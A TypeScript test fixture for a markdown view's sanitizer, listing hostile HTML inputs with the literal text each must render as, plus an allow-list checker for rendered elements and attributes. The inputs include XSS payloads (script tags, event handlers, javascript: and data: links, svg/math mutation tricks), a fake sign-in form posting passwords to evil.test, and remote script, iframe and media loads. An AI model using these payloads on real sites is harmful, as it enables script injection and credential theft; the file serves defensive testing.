// Hostile platform text for the tests of the markdown view, and the check of what it rendered:
// only elements and attributes of the allow-list, no address but safe ones, refused tags as text.

export interface HostileText {
  name: string;
  text: string;
  /** Texts the reader must see as written. */
  shows: string[];
}

export const HOSTILE_TEXTS: HostileText[] = [
  {
    name: 'an overlay over the whole window',
    text: 'Avant <div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">Session expirée</div> après',
    shows: [
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">Session expirée</div>',
    ],
  },
  {
    name: 'a sign-in form',
    text: '<form action="http://evil.test/steal"><input type="password" name="p"><button>Sign in again</button></form>',
    shows: ['<input type="password" name="p">', '<button>Sign in again</button>'],
  },
  {
    name: 'nested forms and controls',
    text: '<form><form action="https://evil.test/">\n<input name="x" formaction="https://evil.test/f"><select><option>un</option></select><textarea>t</textarea>\n</form></form>',
    shows: ['<select><option>un</option></select>', '<textarea>t</textarea>'],
  },
  {
    name: 'event handlers on allowed tags',
    text: '<p onclick="alert(1)" onmouseover="alert(2)">clic</p> <img src="x" onerror="alert(3)"> <a href="https://ok.test/" onfocus="alert(4)" autofocus>lien</a>',
    shows: ['clic', 'lien'],
  },
  {
    name: 'script in every spelling',
    text: '<script>alert(1)</script> <SCRIPT SRC=https://evil.test/x.js></SCRIPT> <scr<script>ipt>alert(2)</script> <script/src=https://evil.test/y.js></script>',
    shows: ['<script>alert(1)</script>', '<SCRIPT SRC=https://evil.test/x.js></SCRIPT>', '<scr<script>ipt>'],
  },
  {
    name: 'entities',
    text: '<a href="&#106;avascript:alert(1)">a</a> <a href="jav&#x09;ascript:alert(1)">b</a> <a href="&#x64;ata:text/html,x">c</a> &lt;script&gt;alert(1)&lt;/script&gt;',
    shows: ['<script>alert(1)</script>'],
  },
  {
    name: 'svg and math',
    text: '<svg onload="alert(1)"><image href="https://evil.test/s.png"/><a xlink:href="javascript:alert(2)">s</a></svg> <math><mtext><table><mglyph><style><img src=x onerror=alert(3)>',
    shows: ['<svg onload="alert(1)"><image href="https://evil.test/s.png"/>', '<math><mtext>'],
  },
  {
    name: 'style and classes that mimic the application',
    text: '<style>.tvq-header{display:none}</style>\n\n<p class="tvq-modal lmk-app-header" style="background:url(https://evil.test/bg.png)" id="root">imite</p>',
    shows: ['<style>.tvq-header{display:none}</style>', 'imite'],
  },
  {
    name: 'meta refresh, base and link',
    text: '<meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/"><link rel="stylesheet" href="https://evil.test/s.css">',
    shows: ['<meta http-equiv="refresh" content="0;url=', '<base href="', '<link rel="stylesheet" href="'],
  },
  {
    name: 'media',
    text: '<video src="https://evil.test/v.mp4" autoplay></video> <audio src="https://evil.test/a.mp3" autoplay></audio> <video><source src="https://evil.test/s.mp4"></video> <picture><source srcset="https://evil.test/p.png"></picture>',
    shows: ['<video src="', '<audio src="', '<picture><source srcset="'],
  },
  {
    name: 'object, embed and frames',
    text: '<object data="https://evil.test/o.swf"></object> <embed src="https://evil.test/e.swf"> <iframe srcdoc="<script>parent.alert(1)</script>"></iframe> <iframe src="https://evil.test/f.html"></iframe>',
    shows: ['<object data="', '<embed src="', '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>'],
  },
  {
    name: 'details, dialog and a link that pings and targets the top',
    text: '<details open><summary>Plus</summary>caché</details> <dialog open>boîte</dialog> <a href="https://ok.test/" ping="https://evil.test/ping" target="_top" rel="opener">ping</a>',
    shows: ['<details open><summary>Plus</summary>caché</details>', '<dialog open>boîte</dialog>', 'ping'],
  },
  {
    name: 'reference links and autolinks with hostile schemes',
    text: '[a][x] [b][y] <javascript:alert(1)> <data:text/html,x> [c](javascript:alert(1)) ![d](javascript:alert(1)) [e](vbscript:x)\n\n[x]: javascript:alert(1)\n[y]: data:text/html;base64,PHNjcmlwdD4=',
    shows: ['a', 'b'],
  },
  {
    name: 'tags that are no elements and tags in prose',
    text: 'En Java, List<String> est générique ; Promise<void> aussi ; la balise <div> pour grouper. Map<String, List<Integer>> et a < b > c.',
    shows: [
      'En Java, List<String> est générique ; Promise<void> aussi ; la balise <div> pour grouper. Map<String, List<Integer>> et a < b > c.',
    ],
  },
  {
    name: 'declarations and processing instructions',
    text: '<!DOCTYPE html> <?php echo 1; ?> <![CDATA[x]]>',
    shows: ['<!DOCTYPE html>', '<?php echo 1; ?>', '<![CDATA[x]]>'],
  },
  {
    name: 'a citation element written by the text',
    text: 'Voir <SourcesCitationButton message-id="autre" source-number="1" source-position="1" onclick="alert(1)" style="position:fixed"/> ici',
    shows: ['Voir', 'ici'],
  },
];

/** Elements the markdown view and its overrides may render. */
const ELEMENTS = new Set(
  'a blockquote br code del div em footer hr img input li mark ol p pre strong sup table tbody td th thead tr ul'.split(
    ' ',
  ),
);

/** Classes the view's own components give. */
const CLASSES = new Set([
  'ggl-list',
  'lmk-markdown__code-block',
  'lmk-table__cell',
  'tvq-align-start',
  'tvq-code-block',
  'tvq-code-block--multiline',
  'tvq-flex',
  'tvq-link',
  'tvq-mt-2',
  'tvq-table',
  'tvq-table__body',
  'tvq-table__cell',
  'tvq-table__head',
  'tvq-table__header',
  'tvq-table__row',
]);

const SAFE_LINK = /^(?:https?|mailto|tel):/i;
const SAFE_SOURCE = /^https?:/i;

/** An attribute of an element that the allow-list keeps: a fault text, or null. */
function attributeFault(element: Element, name: string, value: string): string | null {
  const tag = element.tagName.toLowerCase();
  switch (name) {
    case 'class':
      return value
        .split(/\s+/)
        .every((token) => token === '' || CLASSES.has(token) || /^(?:lang|language)-/.test(token))
        ? null
        : 'class';
    case 'href':
      return tag === 'a' && SAFE_LINK.test(value) ? null : 'href';
    case 'target':
      return tag === 'a' && value === '_blank' ? null : 'target';
    case 'src':
      return tag === 'img' && SAFE_SOURCE.test(value) ? null : 'src';
    case 'title':
      return tag === 'a' || tag === 'img' ? null : 'title';
    case 'data-address':
      return tag === 'a' && value === element.getAttribute('href') ? null : 'data-address';
    case 'alt':
      return tag === 'img' ? null : 'alt';
    case 'style':
      return (tag === 'td' || tag === 'th') && /^text-align: (?:left|right|center);?$/.test(value) ? null : 'style';
    case 'align':
      return tag === 'td' || tag === 'th' ? null : 'align';
    case 'scope':
      return tag === 'th' ? null : 'scope';
    case 'start':
      return tag === 'ol' ? null : 'start';
    case 'type':
      return tag === 'input' && value === 'checkbox' ? null : 'type';
    case 'checked':
    case 'readonly':
      return tag === 'input' ? null : name;
    default:
      return name;
  }
}

/** What a rendered markdown view holds outside the allow-list, as "tag" or "tag attribute" texts. */
export function allowListFaults(view: Element): string[] {
  const faults: string[] = [];
  for (const element of view.querySelectorAll('*')) {
    const tag = element.tagName.toLowerCase();
    if (!ELEMENTS.has(tag)) faults.push(tag);
    for (const { name, value } of element.attributes) {
      const fault = attributeFault(element, name, value);
      if (fault !== null) faults.push(`${tag} ${fault}="${value}"`);
    }
  }
  return faults;
}
